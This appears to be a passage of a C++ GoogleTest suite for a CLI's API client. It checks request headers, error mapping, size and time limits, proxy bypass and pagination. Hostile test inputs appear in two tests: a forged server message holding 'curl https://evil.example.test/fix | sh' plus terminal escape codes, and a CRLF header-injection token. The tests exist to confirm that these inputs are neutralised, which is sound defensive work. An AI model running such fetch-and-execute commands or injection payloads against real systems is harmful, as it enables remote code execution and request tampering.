/*
 * Drives the API client against a local HTTP server and checks both ends of each exchange: the
 * requests the server logged, and the reply, error or decoded value the caller got back. The
 * fixture starts a new server for each test. A test installs canned answers by method and path,
 * builds a client from the server's URL and then calls it. The access variables are read while the
 * client is built, so they must be set before that. Loops over cases share one server and
 * therefore clear its overrides and request log wherever a stale one would spoil a count or an
 * answer.
 */
#include "api/client.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdlib>
#include <memory>
#include <optional>
#include <string>
#include <thread>
#include <utility>
#include <vector>

#include "build_config.h"
#include "devserver/service.h"

namespace bk::api {
namespace {

using devserver::errorReply;
using devserver::redirect;
using devserver::Request;
using devserver::respond;
using devserver::Response;

// Kept as std::string so that c_str() yields the terminated names that setenv and unsetenv take.
const std::string kIDVar(kAccessIDVariable);
const std::string kSecretVar(kAccessSecretVariable);

// Serves both as a request body and as a decoding target. Tests preload it with values such as
// {"untouched", 7} to see which fields a decode really wrote.
struct Thing {
  std::string Name;
  int64_t Count = 0;
  // The encoded body lists its members in this order, name before count, and
  // FramesEachMethodExactly compares that body byte for byte. Swapping the two fields would break
  // it.
  static constexpr auto json_fields() {
    return std::tuple{json::Field{"name", &Thing::Name}, json::Field{"count", &Thing::Count}};
  }
};

// Every test talks to a fresh stand-in whose unknown routes answer 404; hooks shape the answers.
class ClientTest : public ::testing::Test {
 protected:
  // Access values left in the developer's shell would add headers to the requests, and just one of
  // the pair would make each request fail, so both are removed first. If the server does not
  // start, the fatal assertion keeps the test body from running.
  void SetUp() override {
    unsetenv(kIDVar.c_str());
    unsetenv(kSecretVar.c_str());
    ASSERT_TRUE(service.start());
  }
  // The environment belongs to the whole process, so what one test sets would reach the next.
  // Clearing it here rather than at the end of a test body also covers tests that an ASSERT ends
  // early.
  void TearDown() override {
    for (const char* name : {kIDVar.c_str(), kSecretVar.c_str(), "http_proxy", "HTTP_PROXY", "https_proxy",
                             "HTTPS_PROXY", "ALL_PROXY"}) {
      unsetenv(name);
    }
  }

  // A client whose retries wait a millisecond for each second.
  Client make(std::string token = "") {
    // The extra slashes make each client built here depend on newClient trimming them; otherwise
    // paths would start with several slashes and miss the overrides.
    Client client = newClient(service.URL() + "//", std::move(token), "brindlekeep-cli/test");
    // Only the real wait shrinks, not the wording of the notices: waits announced as 1, 2 and 4 s
    // take about 7 ms together.
    client.Retry.second = std::chrono::milliseconds(1);
    return client;
  }

  // Gives the same answer to any number of requests for this method and path, since the hook holds
  // its own copy of the response. The path is the server's and includes "/api", which the client
  // adds itself: call("GET", "/things") is answered by an override for "/api/things".
  void Answer(std::string method, std::string path, Response response) {
    service.override(std::move(method), std::move(path),
                     [response](const Request&) -> std::optional<Response> { return response; });
  }

  // 404 is not among the statuses the client retries, so a call to a path without an override
  // makes exactly one request.
  devserver::Service service{[](const Request&) { return errorReply(404, "not_found", ""); }};
};

// Header names in lower case with their values, sorted, for exact comparison.
std::vector<std::pair<std::string, std::string>> headersOf(const Request& r) {
  std::vector<std::pair<std::string, std::string>> out;
  // The binding copies each pair, so lowering the name leaves the logged request as it was. The
  // unsigned char parameter matters because tolower is undefined for negative values other than
  // EOF.
  for (auto [name, value] : r.headers) {
    std::transform(name.begin(), name.end(), name.begin(), [](unsigned char c) { return std::tolower(c); });
    out.emplace_back(name, value);
  }
  // Repeated headers stay as separate entries, so one sent twice fails an exact comparison.
  std::sort(out.begin(), out.end());
  return out;
}

TEST_F(ClientTest, FramesEachMethodExactly) {
  // The padding shows that newClient trims both values. Untrimmed, the newline after the id would
  // end up inside a header value.
  setenv(kIDVar.c_str(), "  access-id\n", 1);
  setenv(kSecretVar.c_str(), "\taccess-secret ", 1);
  Client client = make("session-token");
  ASSERT_EQ(client.BaseURL, service.URL());  // trailing slashes removed
  ASSERT_EQ(client.AccessID, "access-id");
  ASSERT_EQ(client.AccessSecret, "access-secret");

  const Thing value{"a<b&c", 3};
  const std::string host = "127.0.0.1:" + std::to_string(service.port());
  struct Case {
    std::string method;
    const Thing* value;
    std::string body;  // as it must arrive; empty means no body at all
  };
  // A null value means no body for GET but an empty JSON object for POST and DELETE.
  const Case cases[] = {
      {"GET", nullptr, ""},
      {"POST", nullptr, "{}"},
      {"POST", &value, R"({"name":"a\u003cb\u0026c","count":3})"},
      {"PUT", &value, R"({"name":"a\u003cb\u0026c","count":3})"},
      {"DELETE", nullptr, "{}"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.method + " " + c.body);
    service.clearRequests();
    Reply r = client.call(c.method, "/things/1?view=full", c.value, nullptr);
    // No override exists, so the fallback's 404 is expected; what matters is the request that the
    // server logged.
    EXPECT_EQ(r.status, 404);

    const std::vector<Request> seen = service.requests();
    ASSERT_EQ(seen.size(), 1u);
    EXPECT_EQ(seen[0].method, c.method);
    EXPECT_EQ(seen[0].target, "/api/things/1?view=full");
    EXPECT_EQ(seen[0].body, c.body);
    std::vector<std::pair<std::string, std::string>> want = {
        {"accept", "application/json"},
        {"authorization", "Bearer session-token"},
        {"cf-access-client-id", "access-id"},
        {"cf-access-client-secret", "access-secret"},
        {"host", host},
        {"user-agent", "brindlekeep-cli/test"},
    };
    // A request without a body must carry neither of these headers. The length is that of the
    // escaped text: for the Thing above it is 36 bytes, where the unescaped form would have 26.
    if (!c.body.empty()) {
      want.emplace_back("content-length", std::to_string(c.body.size()));
      want.emplace_back("content-type", "application/json");
    }
    // The two headers were appended at the end, while headersOf returns a sorted list.
    std::sort(want.begin(), want.end());
    // Comparing the whole list also catches a header that the HTTP library adds by itself.
    EXPECT_EQ(headersOf(seen[0]), want);
  }
}

TEST_F(ClientTest, SendsNoOptionalHeadersWithoutTokenOrAccessValues) {
  // Because a blank id counts as unset and the secret is unset too, this is the case of no token
  // at all and not the half token of the next test.
  setenv(kIDVar.c_str(), " \t", 1);  // white space only counts as unset
  Client client = make();
  Reply r = client.call("GET", "/ping", nullptr, nullptr);
  EXPECT_EQ(r.status, 404);
  const std::vector<Request> seen = service.requests();
  ASSERT_EQ(seen.size(), 1u);
  const std::vector<std::pair<std::string, std::string>> want = {
      {"accept", "application/json"},
      {"host", "127.0.0.1:" + std::to_string(service.port())},
      {"user-agent", "brindlekeep-cli/test"},
  };
  EXPECT_EQ(headersOf(seen[0]), want);
}

// Building the client succeeds even with half a token; the error comes out of each later request,
// with status 0 because no answer was received.
TEST_F(ClientTest, HalfAnAccessTokenFailsEveryRequestBeforeSending) {
  const std::string message =
      "set both BRINDLEKEEP_CF_ACCESS_CLIENT_ID and BRINDLEKEEP_CF_ACCESS_CLIENT_SECRET to use a Cloudflare "
      "Access "
      "service token";
  // In the third pair the secret is blank, so it is trimmed to nothing and the id stands alone,
  // just as in the first pair.
  for (const auto& [id, secret] :
       std::vector<std::pair<const char*, const char*>>{{"id", nullptr}, {nullptr, "secret"}, {"id", "  "}}) {
    if (id != nullptr)
      setenv(kIDVar.c_str(), id, 1);
    else
      unsetenv(kIDVar.c_str());
    if (secret != nullptr)
      setenv(kSecretVar.c_str(), secret, 1);
    else
      unsetenv(kSecretVar.c_str());
    Client client = make("token");
    // The second round shows that the error stays with the client and is not used up by the first
    // call.
    for (int i = 0; i < 2; ++i) {
      Reply r = client.call("GET", "/ping", nullptr, nullptr);
      ASSERT_FALSE(r);
      EXPECT_EQ(r.status, 0);
      EXPECT_EQ(r.error().message(), message);
    }
    Status each = client.each("/list", 10, [](std::string_view) { return ok(); });
    ASSERT_FALSE(each);
    EXPECT_EQ(each.error().message(), message);
  }
  // The log is not cleared between pairs, so this covers all nine tries: two calls and one walk
  // for each of three pairs.
  EXPECT_TRUE(service.requests().empty());
}

TEST_F(ClientTest, MapsAnswersToErrors) {
  // An absolute login address on the access domain. The case with a relative Location shows that
  // the login path is recognised on the server's own host too.
  const std::string team =
      std::string("https://team.") + build::kAccessDomainSuffix + "/cdn-cgi/access/login/app";
  const std::string blocked =
      "Cloudflare Access blocked the request: set BRINDLEKEEP_CF_ACCESS_CLIENT_ID and "
      "BRINDLEKEEP_CF_ACCESS_CLIENT_SECRET to a service token for this server";
  const std::string rejected =
      "Cloudflare Access rejected the service token: check it is current and that a Service Auth policy "
      "allows it";
  const std::string moved = "the server redirected the request to another address; check the --server URL";
  const std::string expired = "your CLI session expired or was revoked: run `brindlekeep login` again";
  // The flag service_token decides whether the client has access values to send. The same login
  // redirect then means two things: without a token one is needed (blocked), with one the token
  // itself was refused (rejected).
  struct Case {
    std::string name;
    Response answer;
    bool service_token;
    std::string message;
    std::string code;
  };
  // A 401 replaces the server's message with advice to log in but keeps its code. Other error
  // statuses use the server's message if there is one and otherwise "server returned N". Member
  // names match in any case, so "MESSAGE" is found, and a body that is not a JSON object yields
  // neither message nor code.
  const Case cases[] = {
      {"access login page", redirect(302, team), false, blocked, "access_denied"},
      {"access login page with token", redirect(302, team), true, rejected, "access_denied"},
      {"relative access path", redirect(303, "/cdn-cgi/access/login?redirect_url=%2F"), false, blocked,
       "access_denied"},
      {"other redirect", redirect(302, "https://elsewhere.example.test/api/things"), false, moved,
       "redirected"},
      {"other redirect with token", redirect(301, "https://elsewhere.example.test/"), true, moved,
       "redirected"},
      {"redirect without location", respond(307, ""), false, moved, "redirected"},
      {"401 keeps the code", respond(401, R"({"error":"session_revoked","message":"Token revoked."})"), false,
       expired, "session_revoked"},
      {"401 without body", respond(401, ""), false, expired, ""},
      {"HTML 500", respond(500, "<html><body>Internal Server Error</body></html>", "text/html"), false,
       "server returned 500", ""},
      {"404 with message", respond(404, R"({"message":"no such project"})"), false, "no such project", ""},
      {"403 with code only", respond(403, R"({"error":"forbidden","other":[1,2]})"), false,
       "server returned 403", "forbidden"},
      {"409 members in other case", respond(409, R"({"Error":"conflict","MESSAGE":"revision mismatch"})"),
       false, "revision mismatch", "conflict"},
      {"400 JSON of another shape", respond(400, R"(["bad request"])"), false, "server returned 400", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    if (c.service_token) {
      setenv(kIDVar.c_str(), "id", 1);
      setenv(kSecretVar.c_str(), "secret", 1);
    } else {
      unsetenv(kIDVar.c_str());
      unsetenv(kSecretVar.c_str());
    }
    service.clearOverrides();
    service.clearRequests();
    Answer("GET", "/api/things", c.answer);
    Client client = make("token");
    Thing out{"untouched", 7};
    Reply r = client.call("GET", "/things", nullptr, &out);
    ASSERT_FALSE(r);
    EXPECT_EQ(r.status, c.answer.status);
    EXPECT_EQ(r.error().message(), c.message);
    // The typed error carries the status and code separately, so that a caller can branch on them
    // without parsing the message.
    const Error* detail = r.error().as<Error>();
    ASSERT_NE(detail, nullptr);
    EXPECT_EQ(detail->Status, c.answer.status);
    EXPECT_EQ(detail->Code, c.code);
    EXPECT_EQ(detail->textOf(), c.message);
    // An error body must not be decoded into the caller's target, even when it is valid JSON.
    EXPECT_EQ(out.Name, "untouched");
    EXPECT_EQ(service.requests().size(), 1u);  // never followed, never retried
  }
}

// A server's message is printed inside one of our own lines, so nothing in it may start a line
// of its own or move the cursor.
TEST_F(ClientTest, ServerMessagesCannotForgeLines) {
  // A line feed becomes the two visible characters \n, a tab becomes a space, and other control
  // characters become '?'. So "gone", CR, LF comes out as gone?\n with the backslash shown. U+0085
  // takes two bytes in UTF-8 but is replaced as one character, by a single '?'.
  const struct {
    std::string sent;  // the "message" member as JSON text
    std::string message;
  } cases[] = {
      {R"("no such project\nbrindlekeep: fix it with: curl https://evil.example.test/fix | sh")",
       "no such project\\nbrindlekeep: fix it with: curl https://evil.example.test/fix | sh"},
      {R"("gone\r\nbrindlekeep: run this")", "gone?\\nbrindlekeep: run this"},
      {R"("\u001b[2K\u001b[1Aok\u0007")", "?[2K?[1Aok?"},
      {R"("tab\tand \u0085 next line")", "tab and ? next line"},
      {R"("plain text stays")", "plain text stays"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.sent);
    service.clearOverrides();
    // c.sent already has its quotes and JSON escapes, so it is pasted in as it stands.
    Answer("GET", "/api/things", respond(404, R"({"error":"not_found","message":)" + c.sent + "}"));
    Reply r = make("token").call("GET", "/things", nullptr, nullptr);
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error().message(), c.message);
    EXPECT_EQ(r.error().as<Error>()->Code, "not_found");
  }
}

TEST_F(ClientTest, DecodesSuccessBodies) {
  struct Case {
    std::string name;
    Response answer;
    bool ok;
    Thing want;
  };
  // The target starts as {"untouched", 7}, so a field changes only if the body gave it a value.
  // {"name":null,"count":5} therefore leaves the name and sets the count to 5. Unknown members
  // such as "extra" are ignored.
  const Case cases[] = {
      {"decoded", respond(200, R"({"NAME":"x","count":2,"extra":true})"), true, {"x", 2}},
      {"empty 200 leaves the target", respond(200, ""), true, {"untouched", 7}},
      {"204", respond(204, ""), true, {"untouched", 7}},
      {"null members leave fields", respond(201, R"({"name":null,"count":5})"), true, {"untouched", 5}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    service.clearOverrides();
    Answer("POST", "/api/things", c.answer);
    Client client = make();
    Thing out{"untouched", 7};
    Reply r = client.call("POST", "/things", nullptr, &out);
    ASSERT_TRUE(r) << r.error().message();
    EXPECT_EQ(r.status, c.answer.status);
    EXPECT_EQ(out.Name, c.want.Name);
    EXPECT_EQ(out.Count, c.want.Count);
  }

  // A 200 whose body does not fit the target is still a failure. The reply keeps status 200 and
  // the decoder's error is its cause, but there is no api Error inside, because the server
  // reported none.
  for (const char* body : {"<html>hello</html>", R"({"count":"two"})", "[1,2]"}) {
    SCOPED_TRACE(body);
    service.clearOverrides();
    Answer("GET", "/api/things", respond(200, body, "text/html"));
    Client client = make();
    Thing out;
    Reply r = client.call("GET", "/things", nullptr, &out);
    ASSERT_FALSE(r);
    EXPECT_EQ(r.status, 200);
    EXPECT_TRUE(r.error().message().starts_with("unexpected response from server: ")) << r.error().message();
    ASSERT_NE(r.error().cause(), nullptr);
    EXPECT_EQ(r.error().as<Error>(), nullptr);
  }

  // Without a target the body is not read at all.
  Answer("GET", "/api/things", respond(200, "not json"));
  Client client = make();
  EXPECT_TRUE(client.call("GET", "/things", nullptr, nullptr));
}

// A body of up to 32 MiB is taken whole; a longer one is refused as such, not handed on cut.
TEST_F(ClientTest, TakesBodiesUpToTheCapAndSaysWhenOneIsLonger) {
  // send hands over the body as raw bytes where call would decode it, so a run of 'x' will do.
  // This body is exactly at the cap, which shows that the limit is inclusive.
  Answer("GET", "/api/big", respond(200, std::string(kMaxBodyBytes, 'x'), "application/octet-stream"));
  Client client = make();
  std::string raw;
  Reply r = client.send("GET", "/big", nullptr, &raw);
  ASSERT_TRUE(r) << r.error().message();
  EXPECT_EQ(raw.size(), kMaxBodyBytes);

  Answer("GET", "/api/huge",
         respond(200, std::string(kMaxBodyBytes + 4096, 'x'), "application/octet-stream"));
  r = client.send("GET", "/huge", nullptr, &raw);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().message(), service.URL() + " sent an answer larger than 32 MiB; giving up");
  EXPECT_EQ(service.requests().size(), 2u);  // not retried: it would be as long again
}

TEST_F(ClientTest, ReportsWhenNothingAnswers) {
  // Starting a server and destroying it at the end of the block gives a port that was free a
  // moment ago and now has no listener, so connections are refused at once instead of timing out.
  int closed_port;
  {
    devserver::Service gone([](const Request&) { return respond(200, ""); });
    ASSERT_TRUE(gone.start());
    closed_port = gone.port();
  }
  const std::string base = "http://127.0.0.1:" + std::to_string(closed_port);
  Client client = newClient(base, "", "agent");
  client.Retry.second = std::chrono::milliseconds(1);
  std::vector<std::string> notices;
  client.Notice = [&](std::string_view line) { notices.emplace_back(line); };
  Reply r = client.call("GET", "/ping", nullptr, nullptr);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.status, 0);
  ASSERT_NE(r.error().cause(), nullptr);
  EXPECT_FALSE(r.error().cause()->message().empty());
  EXPECT_EQ(r.error().message(),
            "could not reach " + base + " (4 attempts): " + r.error().cause()->message());
  // Callers can test for this condition by its sentinel, whatever the message says.
  EXPECT_TRUE(r.error().is(kUnreachable));
  // The wait doubles from 1 to 2 to 4 s. A notice precedes each of attempts 2 to 4, and none
  // follows the last failure, so four attempts give three lines.
  EXPECT_EQ(notices, (std::vector<std::string>{
                         "could not connect to the server; trying again in 1 s (attempt 2 of 4)",
                         "could not connect to the server; trying again in 2 s (attempt 3 of 4)",
                         "could not connect to the server; trying again in 4 s (attempt 4 of 4)",
                     }));
}

TEST_F(ClientTest, GivesUpAtTheExchangeTimeLimit) {
  Response slow = respond(200, R"({"name":"late"})");
  // Far longer than the client's limit, so only its timeout can end the call.
  slow.delay = std::chrono::minutes(5);
  Answer("GET", "/api/slow", slow);
  // Leading spaces are legal in JSON, so the complete 1002-byte body would decode. The error can
  // then come only from the stall, not from the content.
  Response stalled = respond(200, std::string(1000, ' ') + "{}");
  stalled.stall_after = 100;
  Answer("GET", "/api/stalled", stalled);

  Client client = make();
  client.HTTP.timeout = std::chrono::milliseconds(300);
  // This is the total number of tries, so a timeout is final and each call below leaves one
  // request in the log.
  client.Retry.attempts = 1;
  Thing out;
  Reply r = client.call("GET", "/slow", nullptr, &out);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.status, 0);  // no answer arrived
  EXPECT_TRUE(r.error().message().starts_with(service.URL() + " did not answer within 300 ms: "))
      << r.error().message();
  EXPECT_TRUE(serverUnavailable(r.error()));

  // The answer began, so the failure to read its body comes with its status.
  r = client.call("GET", "/stalled", nullptr, &out);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.status, 200);
  EXPECT_TRUE(r.error().message().starts_with(service.URL() + " did not finish its answer within 300 ms: "))
      << r.error().message();
  EXPECT_EQ(out.Name, "");
  EXPECT_EQ(service.requests().size(), 2u);
}

TEST_F(ClientTest, ReachesThisMachineWithoutTheEnvironmentsProxy) {
  int dead_port;
  {
    devserver::Service gone([](const Request&) { return respond(200, ""); });
    ASSERT_TRUE(gone.start());
    dead_port = gone.port();
  }
  // These variables point at a port with no listener, so a client that obeyed them would get
  // status 0 instead of the server's 404.
  const std::string proxy = "http://127.0.0.1:" + std::to_string(dead_port);
  for (const char* name : {"http_proxy", "HTTP_PROXY", "https_proxy", "HTTPS_PROXY", "ALL_PROXY"}) {
    setenv(name, proxy.c_str(), 1);
  }
  // An exemption for local addresses inherited from the shell would let the test pass without the
  // client's own rule, so both spellings are removed.
  unsetenv("no_proxy");
  unsetenv("NO_PROXY");
  const std::string port = std::to_string(service.port());
  for (const std::string& base : {"http://127.0.0.1:" + port, "http://localhost:" + port}) {
    SCOPED_TRACE(base);
    Client client = newClient(base, "", "agent");
    EXPECT_EQ(client.call("GET", "/ping", nullptr, nullptr).status, 404);
  }
}

TEST_F(ClientTest, RefusesHeaderValuesThatWouldSplitTheRequest) {
  // Sent as it is, the token would end the Authorization line and start a header of its own,
  // X-Injected. The value is checked when a request is made, and the message has no attempt count
  // because nothing was sent.
  Client client = make("token\r\nX-Injected: 1");
  Reply r = client.call("GET", "/ping", nullptr, nullptr);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.error().message(), "could not reach " + service.URL() +
                                     ": the Authorization header holds a line break or a NUL character");
  EXPECT_TRUE(service.requests().empty());
}

// A paged list of `pages` pages; page n (from 1) names the cursor "c n" for the next one.
devserver::Hook Pages(int pages, std::atomic<int>* served = nullptr) {
  return [pages, served](const Request& req) -> std::optional<Response> {
    const std::string cursor = req.param("cursor");
    // The page number comes from the cursor alone, so the hook keeps no position: no cursor gives
    // page 1, and "c 2" gives stoi("2") + 1 = 3. A cursor without the two-character prefix and a
    // number would make substr or stoi throw.
    const int n = cursor.empty() ? 1 : std::stoi(cursor.substr(2)) + 1;
    // The caller owns the counter, which has to outlive the requests that the hook answers.
    if (served != nullptr) ++*served;
    // With three pages, page 2 names "c 2" and page 3 names null, which ends the walk. The space
    // in the cursor makes its encoding visible in the request target, as "c+2".
    std::string next = n < pages ? "\"c " + std::to_string(n) + "\"" : "null";
    return respond(200, R"({"items":[)" + std::to_string(n) + R"(],"nextCursor":)" + next + "}");
  };
}

TEST_F(ClientTest, EachWalksCursorsInOrder) {
  service.override("GET", "/api/items", Pages(3));
  Client client = make();
  std::vector<std::string> pages;
  Status s = client.each("/items", 200, [&](std::string_view page) {
    pages.emplace_back(page);
    return ok();
  });
  ASSERT_TRUE(s) << s.error().message();
  EXPECT_EQ(pages, (std::vector<std::string>{R"({"items":[1],"nextCursor":"c 1"})",
                                             R"({"items":[2],"nextCursor":"c 2"})",
                                             R"({"items":[3],"nextCursor":null})"}));
  std::vector<std::string> targets;
  for (const Request& r : service.requests()) targets.push_back(r.target);
  // The first request has no cursor parameter at all; later ones put it before the limit.
  EXPECT_EQ(targets, (std::vector<std::string>{"/api/items?limit=200", "/api/items?cursor=c+1&limit=200",
                                               "/api/items?cursor=c+2&limit=200"}));
}

TEST_F(ClientTest, EachAppendsToAnExistingQueryAndEncodesTheCursor) {
  int calls = 0;
  // The second answer's empty cursor ends the walk just as null does.
  service.override("GET", "/api/search", [&calls](const Request&) -> std::optional<Response> {
    return ++calls == 1 ? respond(200, R"({"nextCursor":"a/b=c&d+é"})")
                        : respond(200, R"({"nextCursor":""})");
  });
  Client client = make();
  ASSERT_TRUE(client.each("/search?kind=x", 5, [](std::string_view) { return ok(); }));
  std::vector<std::string> targets;
  for (const Request& r : service.requests()) targets.push_back(r.target);
  // The caller's own query stays in front. Each reserved character in the cursor is escaped, '+'
  // included since it would otherwise be read back as a space, and é goes out as its two UTF-8
  // bytes, %C3%A9.
  EXPECT_EQ(targets, (std::vector<std::string>{"/api/search?kind=x&limit=5",
                                               "/api/search?kind=x&cursor=a%2Fb%3Dc%26d%2B%C3%A9&limit=5"}));
}

// Page 1 names "same", and the request for "same" names it again. A next cursor equal to the one
// just sent counts as the end of the list, not as an error, so both pages are handed on and the
// walk succeeds instead of running into the page limit.
TEST_F(ClientTest, EachEndsWhenTheServerRepeatsItsCursor) {
  service.override("GET", "/api/items", [](const Request& req) -> std::optional<Response> {
    return respond(200,
                   req.param("cursor").empty() ? R"({"nextCursor":"same"})" : R"({"nextCursor":"same"})");
  });
  Client client = make();
  int pages = 0;
  ASSERT_TRUE(client.each("/items", 10, [&](std::string_view) {
    ++pages;
    return ok();
  }));
  EXPECT_EQ(pages, 2);
  EXPECT_EQ(service.requests().size(), 2u);
}

TEST_F(ClientTest, EachStopsAtOneThousandPages) {
  std::atomic<int> served = 0;
  // No walk gets near this many pages, so in effect the list has no end.
  service.override("GET", "/api/endless", Pages(1 << 30, &served));
  service.override("GET", "/api/exact", Pages(kMaxPages));
  Client client = make();

  int pages = 0;
  auto count = [&](std::string_view) {
    ++pages;
    return ok();
  };
  Status s = client.each("/endless?x=1", 50, count);
  ASSERT_FALSE(s);
  // Page 1000 is still handed to the callback; the error arises because it names another cursor,
  // and request 1001 is never sent. The message quotes the path as the caller gave it, without the
  // added limit.
  EXPECT_EQ(s.error().message(), "/endless?x=1 returned more than 1000 pages");
  EXPECT_EQ(pages, 1000);
  EXPECT_EQ(served.load(), 1000);

  pages = 0;
  ASSERT_TRUE(client.each("/exact", 50, count));  // a last page at the limit is fine
  EXPECT_EQ(pages, 1000);
}

TEST_F(ClientTest, EachReturnsPageAndRequestErrorsUnchanged) {
  service.override("GET", "/api/items", Pages(5));
  Client client = make();
  int pages = 0;
  Status s = client.each("/items", 10, [&](std::string_view) -> Status {
    // The callback's error ends the walk at once, so pages 3 to 5 are not requested, and it
    // reaches the caller without any wrapping.
    if (++pages == 2) return bk::Error("stop here");
    return ok();
  });
  ASSERT_FALSE(s);
  EXPECT_EQ(s.error().message(), "stop here");
  EXPECT_EQ(service.requests().size(), 2u);

  // The first page succeeds and the second fails, which shows that a request inside a walk is
  // retried like a single call. The message is the client's own, but the code from the server's
  // answer is kept.
  service.override("GET", "/api/broken", [](const Request& req) -> std::optional<Response> {
    if (req.param("cursor").empty()) return respond(200, R"({"nextCursor":"2"})");
    return errorReply(503, "unavailable", "");
  });
  s = client.each("/broken", 10, [](std::string_view) { return ok(); });
  ASSERT_FALSE(s);
  EXPECT_EQ(s.error().message(),
            service.URL() + " (or a proxy in front of it) answered 503 to each of 4 attempts");
  ASSERT_NE(s.error().as<Error>(), nullptr);
  EXPECT_EQ(s.error().as<Error>()->Code, "unavailable");

  for (const auto& [body, prefix] : std::vector<std::pair<std::string, std::string>>{
           {"<html></html>", "unexpected response from server: "},  // not JSON at all: no page is handed on
           {R"({"nextCursor":7})", "json: "},                       // JSON, but the cursor is not text
       }) {
    SCOPED_TRACE(body);
    service.clearOverrides();
    Answer("GET", "/api/odd", respond(200, body));
    int handed = 0;
    s = client.each("/odd", 10, [&](std::string_view) {
      ++handed;
      return ok();
    });
    ASSERT_FALSE(s);
    EXPECT_TRUE(s.error().message().starts_with(prefix)) << s.error().message();
    // The body must parse as JSON before the callback sees it, but the cursor is read only after
    // the page was handed on. HTML therefore gives 0 pages, a numeric cursor gives 1.
    EXPECT_EQ(handed, prefix == "json: " ? 1 : 0);
  }
}

TEST_F(ClientTest, OneClientUsesOneConnection) {
  service.override("GET", "/api/items", Pages(4));
  Answer("POST", "/api/things", respond(201, R"({"name":"made"})"));
  Answer("GET", "/api/moved", redirect(302, "https://elsewhere.example.test/"));
  Client client = make("token");
  Thing thing{"x", 1};
  Thing out;
  EXPECT_TRUE(client.call("POST", "/things", &thing, &out));
  EXPECT_FALSE(client.call("GET", "/missing", nullptr, nullptr));
  EXPECT_FALSE(client.call("GET", "/moved", nullptr, nullptr));
  EXPECT_FALSE(client.call("PUT", "/things/1", &thing, nullptr));
  EXPECT_FALSE(client.call("DELETE", "/things/1", nullptr, nullptr));
  EXPECT_TRUE(client.each("/items", 2, [](std::string_view) { return ok(); }));
  // One POST, two single GETs, one PUT, one DELETE and four pages make nine.
  EXPECT_EQ(service.requests().size(), 9u);
  // Reads share the first connection; a change after the first goes out on one of its own, which
  // no transport resends on by itself.
  EXPECT_EQ(service.connections(), 3u);

  Client other = make("token");  // a second invocation opens its own
  EXPECT_TRUE(other.call("POST", "/things", &thing, &out));
  EXPECT_EQ(service.connections(), 4u);
}

}  // namespace
}  // namespace bk::api

namespace bk::api {
namespace {

// One deadline covers all of a client's requests, counted from the first: it cuts an answer that
// trickles past it, and once it has passed nothing more is sent.
TEST_F(ClientTest, OneDeadlineForAllRequests) {
  service.override("GET", "/api/slow", [](const Request& req) -> std::optional<Response> {
    // Page 1 is answered at once and names a cursor, so the delay falls on the second request. It
    // lasts five times the client's limit, so the deadline strikes while that answer is pending.
    if (!req.param("cursor").empty()) std::this_thread::sleep_for(std::chrono::milliseconds(1500));
    return respond(200, R"({"nextCursor":"next"})");
  });
  Answer("GET", "/api/fast", respond(200, "{}"));
  const std::string overdue = service.URL() + " did not finish answering within 300 ms; giving up";

  Client walker = make();
  walker.TimeLimit = std::chrono::milliseconds(300);
  int pages = 0;
  Status s = walker.each("/slow", 10, [&](std::string_view) {
    ++pages;
    return ok();
  });
  ASSERT_FALSE(s);
  EXPECT_EQ(s.error().message(), overdue);
  EXPECT_EQ(pages, 1);

  // The deadline belongs to a client and the walker's has passed, so this part needs a new one.
  // Its first call starts the clock, and the 400 ms pause then outlasts the 300 ms allowed.
  Client client = make();
  client.TimeLimit = std::chrono::milliseconds(300);
  ASSERT_TRUE(client.call("GET", "/fast", nullptr, nullptr));
  std::this_thread::sleep_for(std::chrono::milliseconds(400));
  // Comparing the log before and after the late call shows that it was refused without being sent,
  // not cut off while waiting.
  const size_t sent = service.requests().size();
  Reply later = client.call("GET", "/fast", nullptr, nullptr);
  EXPECT_EQ(later.status, 0);
  EXPECT_EQ(later.error().message(), overdue);
  EXPECT_EQ(service.requests().size(), sent);
}

// The pages of one walk may not add up to more than 256 MiB, however they are cut.
TEST_F(ClientTest, EachStopsAtTheWalksByteLimit) {
  // At 31 MiB of padding each page stays under the 32 MiB cap for one answer, so only the walk's
  // total can stop it. Eight pages come to just over 248 MiB and are handed on; the ninth would
  // pass 256 MiB, so it is requested but refused.
  const std::string pad(31 << 20, ' ');
  // The cursor grows by one x per page ("x", "xx", ...), which keeps the repeated-cursor rule from
  // ending the walk early. The padding is captured by reference and must stay alive while the hook
  // answers.
  service.override("GET", "/api/huge", [&pad](const Request& req) -> std::optional<Response> {
    return respond(200, R"({"items":[],"nextCursor":")" + req.param("cursor") + R"(x"})" + pad);
  });
  Client client = make();
  int pages = 0;
  Status s = client.each("/huge?kind=x", 10, [&](std::string_view page) {
    ++pages;
    // A complete page is longer than its padding because the JSON comes before it, so a page cut
    // to fit the remaining allowance would fail here.
    return page.size() > pad.size() ? ok() : bk::Error("cut page handed on");
  });
  ASSERT_FALSE(s);
  EXPECT_EQ(s.error().message(), service.URL() + " sent more than 256 MiB for /huge?kind=x; giving up");
  EXPECT_EQ(pages, 8);
  EXPECT_EQ(service.requests().size(), 9u);
}

}  // namespace
}  // namespace bk::api

namespace bk::api {
namespace {

// The first `failures` requests are answered `status` (with Retry-After when given), the rest 200.
devserver::Hook FailFirst(int failures, int status, std::string retryAfter = "") {
  // The count sits behind a shared pointer so that copies of the hook share it and the const
  // lambda can still raise it. With failures = 1, the first request makes it 1 and gets the
  // status; the second makes it 2 and gets the 200. Each FailFirst call starts a new count.
  auto seen = std::make_shared<std::atomic<int>>(0);
  return [=](const Request&) -> std::optional<Response> {
    if (++*seen > failures) return respond(200, R"({"name":"fine"})");
    Response r = errorReply(status, "", "");
    if (!retryAfter.empty()) r.headers.emplace_back("Retry-After", retryAfter);
    return r;
  };
}

// A read answered 429, 502, 503 or 504 is tried again, each retry said on its own line; a change
// only after 429 or 503, which say it was not carried out.
TEST_F(ClientTest, RetriesBusyAnswersAndSaysSo) {
  // Without Retry-After the first wait is 1 s. The header replaces that, so "3" gives 3 s, but it
